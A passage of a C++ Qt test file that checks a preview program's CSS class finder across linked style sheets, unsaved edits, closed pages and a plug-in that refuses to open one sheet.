    QCOMPARE(resultAt(run, 7).value(QStringLiteral("text")).toString().trimmed(), QStringLiteral("42"));
    QCOMPARE(readAll(www + QStringLiteral("/calc.php")), QByteArray("<?php echo 6*7;\n"));
    // A file outside the server's folder: the local web root and its name only. The
    // document was saved on the way in.
    QCOMPARE(resultAt(run, 11).value(QStringLiteral("address")).toString(), QStringLiteral("http://localhost/x.php"));
    QVERIFY(readAll(outside).startsWith("<?php echo 'edited';"));
}

namespace {

// With atLeast at 0 the field is left out. classFinder puts fixed waits before its questions,
// while classFinderFailure passes 2 and has no wait steps.
QJsonObject classes(const QString &path, const QString &name, int atLeast = 0)
{
    QJsonObject fields{{QStringLiteral("path"), path}, {QStringLiteral("name"), name}};
    if (atLeast > 0)
        fields[QStringLiteral("atLeast")] = atLeast;
    return step(QStringLiteral("classes"), fields);
}

// "file:line" of each place a "classes" step found, the folder left out.
QStringList places(const QJsonObject &result, const QString &root)
{
    QStringList out;
    for (const QJsonValue &value : result.value(QStringLiteral("results")).toArray()) {
        const QJsonObject place = value.toObject();
        // Cuts off the root and the slash after it: with the root "/tmp/r" of 6 characters, mid(7)
        // turns "/tmp/r/site/a.css" into "site/a.css". Lines count from 0.
        out << place.value(QStringLiteral("path")).toString().mid(root.size() + 1) + QLatin1Char(':')
                   + QString::number(place.value(QStringLiteral("line")).toInt());
        // The mark makes a place with another column differ from the plain "file:line" expected,
        // so each comparison checks the column too.
        if (place.value(QStringLiteral("column")).toInt() != 0)
            out.last() += QStringLiteral(" (not from column 0)");
    }
    return out;
}

} // namespace

// Asks for the places that define a class, first as the files stand, then after an edit of the
// shared sheet, and last with one of the two pages closed.
void tst_PreviewProgram::classFinder()
{
    QTemporaryDir dir;
    QVERIFY(dir.isValid());
    const QString root = QFileInfo(dir.path()).canonicalFilePath();
    const QString page = root + QStringLiteral("/site/index.html");
    QVERIFY(writeAll(page,
                     "<html><head>\n"
                     "<link rel=\"stylesheet\" href=\"css/site.css\">\n"
                     "<link rel=\"stylesheet\" href=\"/css/site.css\">\n"
                     "<link rel=\"stylesheet\" href=\"SITE.CSS\">\n"
                     "<link rel=\"stylesheet\" href=\"http://h/x.css\">\n"
                     "<link rel=\"stylesheet\" href=\"a.css?v=2\">\n"
                     "<link rel=\"stylesheet\" href=\"site%20main.css\">\n"
                     "<style>\n.own { color: red; }\n</style>\n"
                     "</head><body class=\"active\"></body></html>\n"));
    const QString other = root + QStringLiteral("/site/other.html");
    QVERIFY(writeAll(other, "<link rel=\"stylesheet\" href=\"css/site.css\">\n<p class=\"active\">x</p>\n"));
    const QString sheet = root + QStringLiteral("/site/css/site.css");
    QVERIFY(writeAll(sheet, "/* site */\n.menu li.active {\n  color: red;\n}\n#main .active { }\n.Active { }\n"
                            "a.active:hover { }\n.b::after { }\n"));
    QVERIFY(writeAll(root + QStringLiteral("/site/site main.css"), ".spaced { }\n"));
    // This sheet and the next one do exist, so the empty answers for "query" and "upper" come from
    // how the page links them.
    QVERIFY(writeAll(root + QStringLiteral("/site/a.css"), ".query { }\n"));
    QVERIFY(writeAll(root + QStringLiteral("/site/SITE.CSS"), ".upper { }\n"));

    QJsonArray script;
    const auto add = [&script](const QJsonObject &one) {
        script.append(one);
        return script.size() - 1;
    };
    add(open(page, QStringLiteral("h")));
    // The page and the sheets it links are parsed after the open, so the questions wait for that.
    add(waitMs(1500));
    const int active = add(classes(page, QStringLiteral("active")));
    const int spaced = add(classes(page, QStringLiteral("spaced")));
    const int upper = add(classes(page, QStringLiteral("upper")));
    const int query = add(classes(page, QStringLiteral("query")));
    const int own = add(classes(page, QStringLiteral("own")));
    const int after = add(classes(page, QStringLiteral("b")));
    add(open(other, QStringLiteral("o")));
    add(waitMs(1500));
    const int otherActive = add(classes(other, QStringLiteral("active")));
    // The style sheet opened for the pages is a document of the program; an edit of it
    // reaches both pages' tables.
    add(open(sheet, QStringLiteral("c"), 0));
    add(setLine(QStringLiteral("c"), 0, QStringLiteral(".active { }")));
    // No step of this script saves the sheet, so the new place must come from the edited document.
    add(step(QStringLiteral("reparse"), {{QStringLiteral("doc"), QStringLiteral("c")}}));
    add(waitMs(1000));
    const int edited = add(classes(page, QStringLiteral("active")));
    const int otherEdited = add(classes(other, QStringLiteral("active")));
    add(closeDocs({QStringLiteral("o")}));
    // Both pages link the sheet; closing one of them must not take the sheet's places away from
    // the other.
    const int afterClose = add(classes(page, QStringLiteral("active")));

    AppSandbox box;
    QVERIFY(box.isValid());
    const SRun run = runSteps(box, script, {}, {}, {}, webEnvironment());
    QVERIFY2(run.ok, run.stderrText.right(3000).constData());
    for (int i = 0; i < script.size(); ++i)
        QVERIFY2(!resultAt(run, i).contains(QStringLiteral("error")),
                 qPrintable(QString::number(i) + QLatin1Char(' ') + resultAt(run, i).value(QStringLiteral("error")).toString()));

    // Both links to the one sheet are one file; «a.active:hover» defines nothing.
    const QStringList three{QStringLiteral("site/css/site.css:1"), QStringLiteral("site/css/site.css:4"),
                            QStringLiteral("site/css/site.css:5")};
    QCOMPARE(places(resultAt(run, active), root), three);
    QCOMPARE(places(resultAt(run, spaced), root), QStringList{QStringLiteral("site/site main.css:0")});
    QCOMPARE(places(resultAt(run, upper), root), QStringList());
    QCOMPARE(places(resultAt(run, query), root), QStringList());
    QCOMPARE(places(resultAt(run, own), root), QStringList{QStringLiteral("site/index.html:8")});
    QCOMPARE(places(resultAt(run, after), root), QStringList());
    QCOMPARE(places(resultAt(run, otherActive), root), three);
    // Asking past the results gives nothing and leaves the range as it was.
    QCOMPARE(resultAt(run, active).value(QStringLiteral("beyond")).toString(), QString());
    QCOMPARE(resultAt(run, active).value(QStringLiteral("beyondRange")).toArray(), (QJsonArray{7, 8, 9, 10}));

    const QStringList four = QStringList{QStringLiteral("site/css/site.css:0")} + three;
    QCOMPARE(places(resultAt(run, edited), root), four);
    QCOMPARE(places(resultAt(run, otherEdited), root), four);
    QCOMPARE(places(resultAt(run, afterClose), root), four);
}

void tst_PreviewProgram::classFinderFailure()
{
    // A plug-in refuses, by throwing, to open a style sheet that a page links: the class
    // finder fails in the middle of the page's parse. The program goes on; the sheet
    // linked before the refused one is filed, and later pages are followed as before.
    QTemporaryDir dir;
    QVERIFY(dir.isValid());
    const QString root = QFileInfo(dir.path()).canonicalFilePath();
    const QString page = root + QStringLiteral("/site/index.html");
    QVERIFY(writeAll(page,
                     "<html><head>\n"
                     "<link rel=\"stylesheet\" href=\"css/site.css\">\n"
                     "<link rel=\"stylesheet\" href=\"refused.css\">\n"
                     "</head><body class=\"active\"></body></html>\n"));
    const QString other = root + QStringLiteral("/site/other.html");
    QVERIFY(writeAll(other, "<link rel=\"stylesheet\" href=\"css/site.css\">\n<p class=\"active\">x</p>\n"));
    // Two definitions with another class between them, so the expected lines are 0 and 2.
    QVERIFY(writeAll(root + QStringLiteral("/site/css/site.css"), ".active { }\n.x { }\n.active { }\n"));
    // Defines the same class, so it would add a third place to the answer if it were filed after
    // all.
    QVERIFY(writeAll(root + QStringLiteral("/site/refused.css"), ".active { }\n"));

    QJsonArray script;
    const auto add = [&script](const QJsonObject &one) {
        script.append(one);
        return script.size() - 1;
    };
    add(open(page, QStringLiteral("h")));
    const int onPage = add(classes(page, QStringLiteral("active"), 2));
    add(open(other, QStringLiteral("o")));
    // This page links just the sheet that opens, and shows that the finder still works after the
    // failure.
    const int onOther = add(classes(other, QStringLiteral("active"), 2));
    const int titles = add(step(QStringLiteral("state")));

    AppSandbox box;
    QVERIFY(box.isValid());
    // The variable tells the probe which file to refuse. It is set on this test's copy and so
    // holds for this run alone.
    QProcessEnvironment env = webEnvironment();
    env.insert(QStringLiteral("TESSEL_PROBE_REFUSE_OPEN"), QStringLiteral("refused.css"));
    const SRun run = runSteps(box, script, {}, {}, {}, env);
    QVERIFY2(run.ok, run.stderrText.right(3000).constData());
    for (int i = 0; i < script.size(); ++i)
        QVERIFY2(!resultAt(run, i).contains(QStringLiteral("error")),
                 qPrintable(QString::number(i) + QLatin1Char(' ') + resultAt(run, i).value(QStringLiteral("error")).toString()));
    const QStringList both{QStringLiteral("site/css/site.css:0"), QStringLiteral("site/css/site.css:2")};
    QCOMPARE(places(resultAt(run, onPage), root), both);
    QCOMPARE(places(resultAt(run, onOther), root), both);
    // Proves that the refusal took place. A link that was never followed would give the same two
    // places and let the checks above pass.
    QVERIFY2(run.trace.contains(QStringLiteral("class finder: Internal exception: probe refuses to open refused.css")),
             qPrintable(run.trace.join(QLatin1Char('\n'))));
    // The sheet linked first became a document; the refused one never did.
    const QStringList open = documentTitles(resultAt(run, titles));
    QVERIFY2(open.contains(root + QStringLiteral("/site/css/site.css")), qPrintable(open.join(QLatin1Char(' '))));
    QVERIFY2(!open.contains(root + QStringLiteral("/site/refused.css")), qPrintable(open.join(QLatin1Char(' '))));
}

// The test process makes no GUI application, though it looks at DISPLAY; the windows belong to the
// program it starts.
QTEST_GUILESS_MAIN(tst_PreviewProgram)
#include "tst_previewprogram.moc"
